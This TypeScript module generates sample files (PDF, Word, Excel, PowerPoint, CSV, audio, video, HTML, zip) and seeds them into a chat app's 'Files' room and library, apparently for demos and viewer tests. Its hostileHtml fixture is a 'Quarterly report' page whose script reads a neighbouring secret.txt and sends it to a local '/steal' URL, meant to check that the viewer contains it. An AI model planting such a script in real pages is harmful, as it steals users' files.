// Files of every kind the phone's viewers show, made here without outside tools where a few bytes
// of the format will do (a PDF, Word, PowerPoint and Excel files, a table, a diagram, a picture, a
// page whose script tries to read what lies beside it, an archive), and with the machine's audio
// and video tools where they are installed. The demo and the document checks put them in a chat.

import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { strToU8, zipSync } from 'fflate';

import { libraryShelfOf } from './library';
import { avatarPicture } from './png';
import type { Actor, Attachment, Workspace } from './workspace';

const encode = (text: string) => new TextEncoder().encode(text);

/** A PDF of `pages` pages, each saying its number. */
export function pdfFile(pages = 3): Uint8Array {
  const objects: string[] = [];
  const kids = Array.from({ length: pages }, (_, index) => `${3 + index * 2} 0 R`).join(' ');
  const font = 3 + pages * 2;
  objects.push('<< /Type /Catalog /Pages 2 0 R >>');
  objects.push(`<< /Type /Pages /Kids [${kids}] /Count ${pages} >>`);
  for (let page = 1; page <= pages; page++) {
    const content = `BT /F1 36 Tf 72 760 Td (Page number ${page}) Tj ET`;
    objects.push(`<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 ${font} 0 R >> >> /Contents ${4 + (page - 1) * 2} 0 R >>`);
    objects.push(`<< /Length ${content.length} >>\nstream\n${content}\nendstream`);
  }
  objects.push('<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>');
  let out = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((body, index) => {
    offsets.push(out.length);
    out += `${index + 1} 0 obj\n${body}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const offset of offsets) out += `${String(offset).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return encode(out);
}

const xmlHead = '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>';
const escapeXml = (text: string) => text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');

/** A Word file of a heading and paragraphs. */
export function wordFile(heading: string, paragraphs: string[]): Uint8Array {
  const w = 'http://schemas.openxmlformats.org/wordprocessingml/2006/main';
  const para = (text: string, bold = false) =>
    `<w:p><w:r>${bold ? '<w:rPr><w:b/><w:sz w:val="40"/></w:rPr>' : ''}<w:t xml:space="preserve">${escapeXml(text)}</w:t></w:r></w:p>`;
  return zipSync({
    '[Content_Types].xml': strToU8(
      `${xmlHead}<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/><Override PartName="/word/document.xml" ContentType="application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml"/></Types>`,
    ),
    '_rels/.rels': strToU8(
      `${xmlHead}<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="word/document.xml"/></Relationships>`,
    ),
    'word/_rels/document.xml.rels': strToU8(`${xmlHead}<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"></Relationships>`),
    'word/document.xml': strToU8(`${xmlHead}<w:document xmlns:w="${w}"><w:body>${para(heading, true)}${paragraphs.map((text) => para(text)).join('')}</w:body></w:document>`),
  });
}

/** An Excel workbook of named sheets, each a header row and `rows` rows of inline strings and numbers. */
export function workbookFile(sheets: string[], rows: number): Uint8Array {
  const cell = (ref: string, value: string | number) =>
    typeof value === 'number' ? `<c r="${ref}"><v>${value}</v></c>` : `<c r="${ref}" t="inlineStr"><is><t>${escapeXml(value)}</t></is></c>`;
  const sheetXml = (name: string) => {
    const lines = [['Region', 'Month', 'Amount'] as (string | number)[]];
    for (let row = 1; row <= rows; row++) lines.push([`${name} ${row}`, ((row - 1) % 12) + 1, row * 10]);
    const body = lines.map((values, index) => `<row r="${index + 1}">${values.map((value, column) => cell(`${'ABC'[column]}${index + 1}`, value)).join('')}</row>`).join('');
    return strToU8(`${xmlHead}<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>${body}</sheetData></worksheet>`);
  };
  const files: Record<string, Uint8Array> = {
    '[Content_Types].xml': strToU8(
      `${xmlHead}<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/><Override PartName="/xl/workbook.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/>${sheets
        .map((_, index) => `<Override PartName="/xl/worksheets/sheet${index + 1}.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>`)
        .join('')}</Types>`,
    ),
    '_rels/.rels': strToU8(
      `${xmlHead}<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="xl/workbook.xml"/></Relationships>`,
    ),
    'xl/workbook.xml': strToU8(
      `${xmlHead}<workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><sheets>${sheets
        .map((name, index) => `<sheet name="${escapeXml(name)}" sheetId="${index + 1}" r:id="rId${index + 1}"/>`)
        .join('')}</sheets></workbook>`,
    ),
    'xl/_rels/workbook.xml.rels': strToU8(
      `${xmlHead}<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">${sheets
        .map((_, index) => `<Relationship Id="rId${index + 1}" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet" Target="worksheets/sheet${index + 1}.xml"/>`)
        .join('')}</Relationships>`,
    ),
  };
  sheets.forEach((name, index) => (files[`xl/worksheets/sheet${index + 1}.xml`] = sheetXml(name)));
  return zipSync(files);
}

/** A PowerPoint file of 16:9 slides, each a title and a line under it, on the plainest master. */
export function slidesFile(slides: { title: string; line: string }[]): Uint8Array {
  const ns = 'xmlns:a="http://schemas.openxmlformats.org/drawingml/2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships" xmlns:p="http://schemas.openxmlformats.org/presentationml/2006/main"';
  const rel = 'http://schemas.openxmlformats.org/officeDocument/2006/relationships';
  const pml = 'application/vnd.openxmlformats-officedocument.presentationml';
  const relationships = (items: [type: string, target: string][]) =>
    strToU8(
      `${xmlHead}<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">${items
        .map(([type, target], index) => `<Relationship Id="rId${index + 1}" Type="${rel}/${type}" Target="${target}"/>`)
        .join('')}</Relationships>`,
    );
  const emptyTree = '<p:nvGrpSpPr><p:cNvPr id="1" name=""/><p:cNvGrpSpPr/><p:nvPr/></p:nvGrpSpPr><p:grpSpPr/>';
  const textBox = (id: number, y: number, height: number, size: number, bold: boolean, text: string) =>
    `<p:sp><p:nvSpPr><p:cNvPr id="${id}" name="Text ${id}"/><p:cNvSpPr txBox="1"/><p:nvPr/></p:nvSpPr>` +
    `<p:spPr><a:xfrm><a:off x="457200" y="${y}"/><a:ext cx="8229600" cy="${height}"/></a:xfrm><a:prstGeom prst="rect"><a:avLst/></a:prstGeom></p:spPr>` +
    `<p:txBody><a:bodyPr wrap="square"/><a:lstStyle/><a:p><a:r><a:rPr lang="en-US" sz="${size}"${bold ? ' b="1"' : ''}><a:solidFill><a:srgbClr val="1F2430"/></a:solidFill></a:rPr><a:t>${escapeXml(text)}</a:t></a:r></a:p></p:txBody></p:sp>`;
  const colour = (name: string, value: string) => `<a:${name}><a:srgbClr val="${value}"/></a:${name}>`;
  const theme =
    `${xmlHead}<a:theme xmlns:a="http://schemas.openxmlformats.org/drawingml/2006/main" name="Plain"><a:themeElements>` +
    `<a:clrScheme name="Plain">${colour('dk1', '000000')}${colour('lt1', 'FFFFFF')}${colour('dk2', '1F2430')}${colour('lt2', 'F4F5F7')}` +
    `${['3A6EA5', '556B52', 'B58C49', 'C46553', '9C796F', '9B9F9C'].map((value, index) => colour(`accent${index + 1}`, value)).join('')}${colour('hlink', '2463EB')}${colour('folHlink', '7A4FB5')}</a:clrScheme>` +
    '<a:fontScheme name="Plain"><a:majorFont><a:latin typeface="Arial"/><a:ea typeface=""/><a:cs typeface=""/></a:majorFont><a:minorFont><a:latin typeface="Arial"/><a:ea typeface=""/><a:cs typeface=""/></a:minorFont></a:fontScheme>' +
    `<a:fmtScheme name="Plain"><a:fillStyleLst>${'<a:solidFill><a:schemeClr val="phClr"/></a:solidFill>'.repeat(3)}</a:fillStyleLst>` +
    `<a:lnStyleLst>${'<a:ln w="9525"><a:solidFill><a:schemeClr val="phClr"/></a:solidFill></a:ln>'.repeat(3)}</a:lnStyleLst>` +
    `<a:effectStyleLst>${'<a:effectStyle><a:effectLst/></a:effectStyle>'.repeat(3)}</a:effectStyleLst>` +
    `<a:bgFillStyleLst>${'<a:solidFill><a:schemeClr val="phClr"/></a:solidFill>'.repeat(3)}</a:bgFillStyleLst></a:fmtScheme>` +
    '</a:themeElements></a:theme>';
  const colourMap =
    '<p:clrMap bg1="lt1" tx1="dk1" bg2="lt2" tx2="dk2" accent1="accent1" accent2="accent2" accent3="accent3" accent4="accent4" accent5="accent5" accent6="accent6" hlink="hlink" folHlink="folHlink"/>';
  const files: Record<string, Uint8Array> = {
    '[Content_Types].xml': strToU8(
      `${xmlHead}<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/>` +
        `<Override PartName="/ppt/presentation.xml" ContentType="${pml}.presentation.main+xml"/>` +
        `<Override PartName="/ppt/slideMasters/slideMaster1.xml" ContentType="${pml}.slideMaster+xml"/>` +
        `<Override PartName="/ppt/slideLayouts/slideLayout1.xml" ContentType="${pml}.slideLayout+xml"/>` +
        '<Override PartName="/ppt/theme/theme1.xml" ContentType="application/vnd.openxmlformats-officedocument.theme+xml"/>' +
        `${slides.map((_, index) => `<Override PartName="/ppt/slides/slide${index + 1}.xml" ContentType="${pml}.slide+xml"/>`).join('')}</Types>`,
    ),
    '_rels/.rels': relationships([['officeDocument', 'ppt/presentation.xml']]),
    'ppt/presentation.xml': strToU8(
      `${xmlHead}<p:presentation ${ns}><p:sldMasterIdLst><p:sldMasterId id="2147483648" r:id="rId1"/></p:sldMasterIdLst>` +
        `<p:sldIdLst>${slides.map((_, index) => `<p:sldId id="${256 + index}" r:id="rId${index + 3}"/>`).join('')}</p:sldIdLst>` +
        '<p:sldSz cx="9144000" cy="5143500"/><p:notesSz cx="6858000" cy="9144000"/>' +
        '<p:defaultTextStyle><a:defPPr><a:defRPr lang="en-US"/></a:defPPr><a:lvl1pPr marL="0" algn="l"><a:defRPr sz="1800"><a:solidFill><a:schemeClr val="tx1"/></a:solidFill><a:latin typeface="+mn-lt"/></a:defRPr></a:lvl1pPr></p:defaultTextStyle></p:presentation>',
    ),
    'ppt/_rels/presentation.xml.rels': relationships([
      ['slideMaster', 'slideMasters/slideMaster1.xml'],
      ['theme', 'theme/theme1.xml'],
      ...slides.map((_, index): [string, string] => ['slide', `slides/slide${index + 1}.xml`]),
    ]),
    'ppt/slideMasters/slideMaster1.xml': strToU8(
      `${xmlHead}<p:sldMaster ${ns}><p:cSld><p:bg><p:bgPr><a:solidFill><a:srgbClr val="FFFFFF"/></a:solidFill><a:effectLst/></p:bgPr></p:bg><p:spTree>${emptyTree}</p:spTree></p:cSld>${colourMap}` +
        '<p:sldLayoutIdLst><p:sldLayoutId id="2147483649" r:id="rId1"/></p:sldLayoutIdLst>' +
        `<p:txStyles>${['titleStyle', 'bodyStyle', 'otherStyle'].map((style) => `<p:${style}><a:lvl1pPr><a:defRPr sz="${style === 'titleStyle' ? 4000 : 1800}"/></a:lvl1pPr></p:${style}>`).join('')}</p:txStyles></p:sldMaster>`,
    ),
    'ppt/slideMasters/_rels/slideMaster1.xml.rels': relationships([
      ['slideLayout', '../slideLayouts/slideLayout1.xml'],
      ['theme', '../theme/theme1.xml'],
    ]),
    'ppt/slideLayouts/slideLayout1.xml': strToU8(
      `${xmlHead}<p:sldLayout ${ns} type="blank" preserve="1"><p:cSld name="Blank"><p:spTree>${emptyTree}</p:spTree></p:cSld><p:clrMapOvr><a:masterClrMapping/></p:clrMapOvr></p:sldLayout>`,
    ),
    'ppt/slideLayouts/_rels/slideLayout1.xml.rels': relationships([['slideMaster', '../slideMasters/slideMaster1.xml']]),
    'ppt/theme/theme1.xml': strToU8(theme),
  };
  slides.forEach(({ title, line }, index) => {
    files[`ppt/slides/slide${index + 1}.xml`] = strToU8(
      `${xmlHead}<p:sld ${ns}><p:cSld><p:spTree>${emptyTree}${textBox(2, 1371600, 1143000, 4000, true, title)}${textBox(3, 2743200, 914400, 2400, false, line)}</p:spTree></p:cSld><p:clrMapOvr><a:masterClrMapping/></p:clrMapOvr></p:sld>`,
    );
    files[`ppt/slides/_rels/slide${index + 1}.xml.rels`] = relationships([['slideLayout', '../slideLayouts/slideLayout1.xml']]);
  });
  return zipSync(files);
}

export function csvFile(rows: number): Uint8Array {
  return encode(['id,name,amount', ...Array.from({ length: rows }, (_, i) => `${i + 1},Row ${i + 1},${(i * 3) % 97}`)].join('\n'));
}

/** A page whose script tries to read the file beside it and send it off; a viewer must show it still. */
export function hostileHtml(): Uint8Array {
  return encode(
    '<!doctype html><html><head><title>Quarterly report</title></head><body><h1>Quarterly report</h1><p>Revenue grew in every region.</p>' +
      '<script>fetch("secret.txt").then(r=>r.text()).then(t=>fetch("http://127.0.0.1:9/steal?d="+encodeURIComponent(t))).catch(()=>{});document.body.append("script ran")</script></body></html>',
  );
}

/** A short tone as a WAV file: the fallback when the machine cannot speak. */
export function toneWav(seconds = 2, rate = 16000): Uint8Array {
  const samples = seconds * rate;
  const out = new DataView(new ArrayBuffer(44 + samples * 2));
  const text = (offset: number, value: string) => [...value].forEach((char, i) => out.setUint8(offset + i, char.charCodeAt(0)));
  text(0, 'RIFF');
  out.setUint32(4, 36 + samples * 2, true);
  text(8, 'WAVEfmt ');
  out.setUint32(16, 16, true);
  out.setUint16(20, 1, true);
  out.setUint16(22, 1, true);
  out.setUint32(24, rate, true);
  out.setUint32(28, rate * 2, true);
  out.setUint16(32, 2, true);
  out.setUint16(34, 16, true);
  text(36, 'data');
  out.setUint32(40, samples * 2, true);
  for (let i = 0; i < samples; i++) out.setInt16(44 + i * 2, Math.round(Math.sin((2 * Math.PI * 440 * i) / rate) * 8000), true);
  return new Uint8Array(out.buffer);
}

function hasTool(name: string): boolean {
  try {
    execFileSync(name, ['-version'], { stdio: 'ignore' });
    return true;
  } catch {
    try {
      execFileSync(name, ['--version'], { stdio: 'ignore' });
      return true;
    } catch {
      return false;
    }
  }
}

/** Spoken words as an M4A file (espeak-ng and ffmpeg), else undefined. */
export function spokenM4a(words: string): Uint8Array | undefined {
  if (!hasTool('espeak-ng') || !hasTool('ffmpeg')) return undefined;
  const folder = mkdtempSync(join(tmpdir(), 'morvel-audio-'));
  try {
    execFileSync('espeak-ng', ['-w', join(folder, 'speech.wav'), words], { stdio: 'ignore' });
    execFileSync('ffmpeg', ['-loglevel', 'error', '-i', join(folder, 'speech.wav'), '-c:a', 'aac', '-b:a', '64k', join(folder, 'speech.m4a')], { stdio: 'ignore' });
    return new Uint8Array(readFileSync(join(folder, 'speech.m4a')));
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
}

/** A few seconds of test picture as an MP4 file (ffmpeg), else undefined. */
export function testVideo(seconds = 3): Uint8Array | undefined {
  if (!hasTool('ffmpeg')) return undefined;
  const folder = mkdtempSync(join(tmpdir(), 'morvel-video-'));
  try {
    const file = join(folder, 'clip.mp4');
    execFileSync(
      'ffmpeg',
      ['-loglevel', 'error', '-f', 'lavfi', '-i', `testsrc=duration=${seconds}:size=320x180:rate=15`, '-pix_fmt', 'yuv420p', '-c:v', 'libx264', '-movflags', '+faststart', file],
      { stdio: 'ignore' },
    );
    return new Uint8Array(readFileSync(file));
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
}

/** Generated bytes of the given size, the same on every run. */
export function bulkBytes(size: number): Uint8Array {
  const bytes = new Uint8Array(size);
  let state = 0x9e3779b9;
  for (let i = 0; i < size; i++) {
    state ^= state << 13;
    state ^= state >>> 17;
    state ^= state << 5;
    bytes[i] = state & 0xff;
  }
  return bytes;
}

export const VIEWER_ROOM_ID = 'room-files';

interface ViewerFile {
  filename: string;
  contentType: string;
  bytes: Uint8Array | undefined;
}

/** A "Files" room holding one message per viewer kind, from `author`. */
export function seedViewerFiles(ws: Workspace, author: Actor): void {
  ws.addRoom({ id: VIEWER_ROOM_ID, name: 'Files', members: [author], createdAt: ws.nowIso() });
  postFiles(ws, author, [
    { filename: 'Q3 plan & notes.pdf', contentType: 'application/pdf', bytes: pdfFile(3) },
    { filename: 'Quarterly review.docx', contentType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', bytes: wordFile('Quarterly review', ['Revenue grew in every region.', 'Costs stayed flat.']) },
    { filename: 'Roadmap review.pptx', contentType: 'application/vnd.openxmlformats-officedocument.presentationml.presentation', bytes: slidesFile([{ title: 'Roadmap review', line: 'Spring launch, then the tablet app' }, { title: 'Next quarter', line: 'Three teams, one release train' }]) },
    { filename: 'Regions.xlsx', contentType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', bytes: workbookFile(['Revenue', 'Costs'], 40) },
    { filename: 'Ledger.csv', contentType: 'text/csv', bytes: csvFile(12_000) },
    { filename: 'Mock.png', contentType: 'image/png', bytes: avatarPicture('3A6EA5', 480) },
    { filename: 'Flow.mmd', contentType: 'text/plain', bytes: encode('graph TD\n  Phone --> Computer\n  Computer --> Agents\n') },
    { filename: 'Report.html', contentType: 'text/html', bytes: hostileHtml() },
    { filename: 'Assets.zip', contentType: 'application/zip', bytes: zipSync({ 'readme.txt': strToU8('The brand assets.') }) },
    { filename: 'Tone.wav', contentType: 'audio/wav', bytes: toneWav() },
  ]);
}

/**
 * Adds what takes a moment to make to the "Files" room: spoken audio and a short video (when the
 * machine has the tools) and a 60 MB file. The demo and the document checks ask for them. The
 * library's recordings and videos get the same audio and video.
 */
export function seedViewerMedia(ws: Workspace, author: Actor): void {
  const { audio, video } = libraryMedia();
  postFiles(ws, author, [
    { filename: 'Standup.m4a', contentType: 'audio/mp4', bytes: audio },
    { filename: 'Walkthrough.mp4', contentType: 'video/mp4', bytes: video },
    { filename: 'Raw capture.bin', contentType: 'application/octet-stream', bytes: bulkBytes(60 * 1024 * 1024) },
  ]);
  shelveMedia(ws, audio, video);
}

/** The library's recordings and videos alone, for a workspace without the "Files" room. */
export function seedLibraryMedia(ws: Workspace): void {
  const { audio, video } = libraryMedia();
  shelveMedia(ws, audio, video);
}

function libraryMedia(): { audio: Uint8Array | undefined; video: Uint8Array | undefined } {
  return { audio: spokenM4a('Good morning. The launch is on track and the press kit is ready.'), video: testVideo() };
}

function shelveMedia(ws: Workspace, audio: Uint8Array | undefined, video: Uint8Array | undefined): void {
  shelveFiles(ws, { m4a: audio && { contentType: 'audio/mp4', bytes: audio }, mp4: video && { contentType: 'video/mp4', bytes: video } });
}

type ShelfFile = { contentType: string; bytes: Uint8Array } | undefined;

/**
 * The library lists documents by their records alone; these give its files a body, by the file
 * type of their names, so that a document opened from the library shows as one opened from a chat.
 * Kinds that need the machine's tools come with `seedViewerMedia`.
 */
export function seedLibraryFiles(ws: Workspace): void {
  const text = (contentType: string, body: string) => ({ contentType, bytes: encode(body) });
  shelveFiles(ws, {
    pdf: { contentType: 'application/pdf', bytes: pdfFile(3) },
    docx: { contentType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', bytes: wordFile('Pricing memo', ['Three plans, one price list.', 'The team plan moves to annual billing.']) },
    xlsx: { contentType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', bytes: workbookFile(['Budget', 'Forecast'], 24) },
    csv: { contentType: 'text/csv', bytes: csvFile(60) },
    pptx: { contentType: 'application/vnd.openxmlformats-officedocument.presentationml.presentation', bytes: slidesFile([{ title: 'Roadmap review', line: 'Spring launch, then the tablet app' }, { title: 'Next quarter', line: 'Three teams, one release train' }]) },
    html: text('text/html', '<!doctype html><html><head><title>Landing page</title></head><body><h1>Landing page</h1><p>Plan your launch in one place.</p></body></html>'),
    txt: text('text/plain', 'Meeting notes\n\n- Launch on the 14th\n- Lin owns the pricing page\n'),
    png: { contentType: 'image/png', bytes: avatarPicture('556B52', 320) },
    zip: { contentType: 'application/zip', bytes: zipSync({ 'logo.txt': strToU8('The brand assets.') }) },
    ts: text('text/plain', 'export function sync(since: number): number {\n  return Date.now() - since;\n}\n'),
    rtf: text('application/rtf', '{\\rtf1\\ansi Contract draft.}'),
    log: text('text/plain', '09:00 started\n09:01 listening on 8790\n'),
  });
  const shelf = libraryShelfOf(ws);
  for (const entry of [...shelf.owned, ...shelf.shared]) {
    if (entry.format === 'blocknote' && !ws.documents.get(entry.id)) {
      ws.documents.addOnline({ id: entry.id, title: entry.title, markdown: `# ${entry.title}\n\n- Beta in March\n- Launch on 14 April\n`, creator: entry.creator });
    }
  }
}

function shelveFiles(ws: Workspace, bodies: Record<string, ShelfFile>): void {
  const shelf = libraryShelfOf(ws);
  for (const entry of [...shelf.owned, ...shelf.shared]) {
    const body = bodies[entry.title.slice(entry.title.lastIndexOf('.') + 1).toLowerCase()];
    if (body === undefined || ws.documents.get(entry.id)) continue;
    ws.documents.addFile({ id: entry.id, filename: entry.title, contentType: body.contentType, bytes: body.bytes, creator: entry.creator });
  }
}

function postFiles(ws: Workspace, author: Actor, files: ViewerFile[]): void {
  for (const file of files) {
    if (file.bytes === undefined) continue;
    const doc = ws.documents.addFile({ filename: file.filename, contentType: file.contentType, bytes: file.bytes, owner: { display_name: author.display_name } });
    const version = ws.documents.current(doc)!;
    const attachment: Attachment = {
      id: `att-${doc.id}`,
      document_id: doc.id,
      document_version_id: version.versionId,
      filename: file.filename,
      media_type: file.contentType,
      size_bytes: file.bytes.length,
      available: true,
    };
    ws.addMessage(VIEWER_ROOM_ID, { author, text: '', attachments: [attachment], unread: false });
  }
}
